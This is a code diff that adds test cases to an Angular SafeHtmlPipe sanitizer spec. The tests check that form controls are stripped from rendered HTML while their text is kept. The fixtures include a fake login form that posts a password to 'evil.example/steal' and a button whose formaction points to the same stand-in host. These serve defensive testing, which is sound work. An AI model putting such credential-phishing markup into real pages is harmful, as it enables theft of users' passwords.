@@ -40,6 +40,16 @@ describe('SafeHtmlPipe', () => {
     expect(out.querySelector(selector)).toBeNull();
   });
 
+  it.each([
+    ['a login form', '<form action="https://evil.example/steal" method="post"><input name="password" type="password"><button>Login</button></form>'],
+    ['a control outside a form', '<p>Call us</p><input type="text" value="9876543210"><textarea>x</textarea><select><option>1</option></select>'],
+    ['a control that names a form elsewhere', '<button form="f" formaction="https://evil.example">Send</button>'],
+  ])('drops %s and keeps its text', (_name, html) => {
+    const out = render(html);
+    expect(out.querySelector('form, input, button, select, option, textarea, [formaction]')).toBeNull();
+    expect(out.textContent).toMatch(/Login|Call us|Send/);
+  });
+
   it('renders nothing for an absent value', () => {
     const fixture = TestBed.createComponent(Host);
     fixture.componentInstance.html.set(undefined as unknown as string);
